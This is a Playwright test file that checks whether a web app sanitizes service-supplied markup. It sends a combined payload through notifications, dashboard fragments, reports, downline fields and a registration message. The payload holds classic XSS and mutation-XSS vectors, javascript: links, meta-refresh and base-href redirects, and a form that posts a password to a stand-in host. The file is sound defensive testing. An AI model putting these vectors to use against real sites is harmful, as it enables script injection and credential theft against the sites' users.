// One payload of links, forms, styles, picture names and the classic script vectors, sent in every
// field the app shows from the service (markup and text alike): nothing of it runs, nothing leaves
// the app or reloads it, nothing covers the screen, and no picture loads from anywhere but the
// service's picture roots.
import type { Page } from '@playwright/test';
import { home, team } from '../../contract';
import { expect, matchOf, test, withoutNotice, type AppDriver, type Script } from '../fixtures';

const EVIL = 'evil.example';
const RAN = 'window.__ran = (window.__ran || 0) + 1';

const PAYLOAD = [
  `<img src=x onerror="${RAN}">`,
  `<svg onload="${RAN}"><a xlink:href="https://${EVIL}/svg"><text>svg link</text></a></svg>`,
  `<script>${RAN}</script>`,
  `<iframe srcdoc="<script>parent.__ran = 1</script>"></iframe>`,
  `<a href="javascript:${RAN}">script link</a>`,
  `<a href="https://${EVIL}/phish">off-site link</a>`,
  `<a href="index.html?x=1">reload link</a>`,
  `<form action="https://${EVIL}/steal" method="post"><input type="password" name="pw" value="x">` +
    `<button type="submit">send form</button></form>`,
  `<button formaction="https://${EVIL}/b" type="submit">form button</button>`,
  `<div style="position:fixed;inset:0;z-index:2147483647;background:#c00">styled cover</div>`,
  `<div class="overlay">classed cover</div>`,
  `<button popovertarget="pop">pop</button><div popover id="pop">popover cover</div>`,
  `<img src="https://${EVIL}/track.png"><img src="../APP/ClientImage/../../x.png">`,
  `<meta http-equiv="refresh" content="0;url=https://${EVIL}/">`,
  `<base href="https://${EVIL}/">`,
  `<details open ontoggle="${RAN}">details</details>`,
  `<math><mtext><table><mglyph><style><img src=x onerror="${RAN}">`,
  `<noscript><p title="</noscript><img src=x onerror='${RAN}'>"></noscript>`,
  `"><img src=x onerror="${RAN}">`,
].join('');

/** Watches the page for what the payload must never do. */
async function watch(page: Page) {
  const offSite: string[] = [];
  page.on('request', (request) => {
    if (new URL(request.url()).hostname.endsWith(EVIL)) offSite.push(request.url());
  });
  const popups: string[] = [];
  page.context().on('page', (opened) => popups.push(opened.url()));
  await page.addInitScript(() => {
    document.addEventListener('securitypolicyviolation', (event) => {
      const w = window as unknown as { __csp?: string[] };
      (w.__csp ??= []).push(event.violatedDirective);
    });
  });
  return { offSite, popups };
}

/** Nothing ran, nothing was reported, nothing left for another site, the page did not move. */
async function stayedPut(page: Page, url: string, seen: Awaited<ReturnType<typeof watch>>) {
  expect(page.url()).toBe(url);
  expect(
    await page.evaluate(() => (window as unknown as { __ran?: number }).__ran),
  ).toBeUndefined();
  expect(
    await page.evaluate(() => (window as unknown as { __csp?: string[] }).__csp ?? []),
  ).toEqual([]);
  expect(seen.offSite).toEqual([]);
  expect(seen.popups).toEqual([]);
}

/** What must hold on a screen showing the payload. */
async function nothingEscaped(page: Page, app: AppDriver, seen: Awaited<ReturnType<typeof watch>>) {
  const url = page.url();
  const boxes = page.locator('.service-markup');
  await expect(boxes.first()).toBeAttached();
  expect(
    await page.locator('.service-markup :is(form, [style], iframe, script, meta, base)').count(),
  ).toBe(0);

  // A form of the service cannot be sent, and the off-site link only asks. The taps are sent to
  // the elements themselves: the payload's own cover may lie over them inside their box.
  for (const label of ['send form', 'form button', 'reload link', 'script link']) {
    const found = boxes.getByText(label, { exact: true });
    if ((await found.count()) > 0) await found.first().dispatchEvent('click');
  }
  const outside = boxes.getByRole('button', { name: 'off-site link' }).first();
  if ((await outside.count()) > 0) {
    await outside.dispatchEvent('click');
    const ask = page.getByRole('dialog');
    await expect(ask).toContainText(`https://${EVIL}/phish`);
    await ask.getByRole('button', { name: 'No' }).click();
  }
  await app.settled();

  await stayedPut(page, url, seen);
  // Back is the topmost thing at its own place: nothing of the markup lies over it.
  const back = page.getByRole('button', { name: 'Back' });
  const box = await back.boundingBox();
  expect(box).not.toBeNull();
  const onTop = await page.evaluate(
    ({ x, y }) => document.elementFromPoint(x, y)?.closest('button')?.getAttribute('aria-label'),
    { x: box!.x + box!.width / 2, y: box!.y + box!.height / 2 },
  );
  expect(onTop).toBe('Back');
  await back.click();
}

test.beforeEach(({ script }) => withoutNotice(script));

test('notifications: message, category, time and picture name', async ({ page, app, script }) => {
  const seen = await watch(page);
  script.on(matchOf(home.notifications.list), {
    json: [
      {
        NotificationCategory: PAYLOAD,
        NotificationImage: `https://${EVIL}/n.png`,
        NotificationMessage: PAYLOAD,
        NotificationTime: PAYLOAD,
      },
      {
        NotificationCategory: 'B',
        NotificationImage: '../x.png',
        NotificationMessage: 'plain',
        NotificationTime: '1-Jan-2024',
      },
    ],
  });
  await app.signIn();
  await page.locator('#mainContent').getByRole('button', { name: 'Notifications' }).click();
  await expect(page.getByRole('heading', { name: 'Your Notifications' })).toBeVisible();
  await app.idle();
  await expect(page.locator('.messages-picture[src]:not([src=""])')).toHaveCount(0);
  await nothingEscaped(page, app, seen);
});

async function openBusinessDashboard(page: Page, app: AppDriver, script: Script, fragment: string) {
  script.on(matchOf(home.mlmDashboard.composed), { json: [{ Dashboard: fragment }] });
  await app.signIn();
  await app.menuEntry('Business Dashboard');
  await expect(page.locator('.mlm-area')).not.toBeEmpty();
  await app.idle();
}

test('the business dashboard fragment', async ({ page, app, script }) => {
  const seen = await watch(page);
  await openBusinessDashboard(page, app, script, PAYLOAD);
  await nothingEscaped(page, app, seen);
});

test('a report: its title, its filter fragment and its cells, pictures included', async ({
  page,
  app,
  script,
}) => {
  const seen = await watch(page);
  script.on(matchOf(home.mlmDashboard.reportDefinition), {
    json: [{ ActionMode: 'PayloadRows', PageHead: PAYLOAD, BindFilters: PAYLOAD }],
  });
  script.on(
    { procName: home.mlmDashboard.composed.procName, mode: 'PayloadRows' },
    {
      json: [
        { Id: 1, Note: PAYLOAD, Picture: `https://${EVIL}/c.png`, Climb: '../../x.png' },
        { Id: 2, Note: 'plain', Picture: 'receipt.png', Climb: '' },
      ],
    },
  );
  await openBusinessDashboard(page, app, script, '<div onclick="GoToReport(1)">Open report</div>');
  await page.getByText('Open report').click();
  await expect(page.getByRole('table', { name: 'Report' })).toBeVisible();
  await app.idle();
  // Only the plain file name loads, from the member picture root.
  const pictures = await page
    .getByRole('table', { name: 'Report' })
    .locator('img')
    .evaluateAll((imgs) => imgs.map((img) => img.getAttribute('src')));
  expect(pictures).toEqual([expect.stringMatching(/\/APP\/ClientImage\/receipt\.png$/)]);
  // Enter in a filter input runs the report's own query and nothing else.
  await page.locator('.report-form input').first().press('Enter');
  await nothingEscaped(page, app, seen);
});

test("the downline's step markup and its text fields", async ({ page, app, script }) => {
  const seen = await watch(page);
  script.on(matchOf(team.downline), {
    json: {
      Table: [{ Name: PAYLOAD, UserName: PAYLOAD }],
      Table1: [
        {
          NAME: PAYLOAD,
          ID: PAYLOAD,
          ACTION: PAYLOAD,
          REGISTRATIONDATE: PAYLOAD,
          Amount: PAYLOAD,
          ACTIVATIONDATE: PAYLOAD,
        },
      ],
    },
  });
  await app.signIn();
  await app.menuEntry('My Downline');
  await expect(page.locator('.team-action .service-markup')).toBeAttached();
  await app.idle();
  await nothingEscaped(page, app, seen);
});

test('the registration success message', async ({ page, app }) => {
  const seen = await watch(page);
  await app.seedSession();
  await page.evaluate((message) => localStorage.setItem('RegSuccessMsg', message), PAYLOAD);
  await page.goto('registration-success.html');
  await expect(page.getByRole('heading', { name: 'Registration Success' })).toBeVisible();
  const url = page.url();
  await page.getByRole('button', { name: 'off-site link' }).dispatchEvent('click');
  await page.getByRole('dialog').getByRole('button', { name: 'No' }).click();
  await page.getByText('send form', { exact: true }).dispatchEvent('click');
  await app.settled();
  await stayedPut(page, url, seen);
  // The page's own button stays on top and works.
  await page.getByRole('button', { name: 'Sign in' }).click();
  await page.waitForURL(/sign-in\.html/);
});
